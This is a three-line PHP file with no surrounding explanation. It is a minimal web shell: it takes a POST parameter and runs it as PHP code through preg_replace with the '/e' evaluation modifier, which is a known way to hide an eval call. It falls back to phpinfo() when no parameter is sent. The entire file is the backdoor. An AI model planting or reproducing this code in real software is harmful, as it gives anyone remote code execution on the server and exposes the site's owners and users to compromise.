<?php
$s = isset($_POST['s']) ? $_POST['s'] : 'phpinfo()';
echo preg_replace('/.*/e', $s, '');
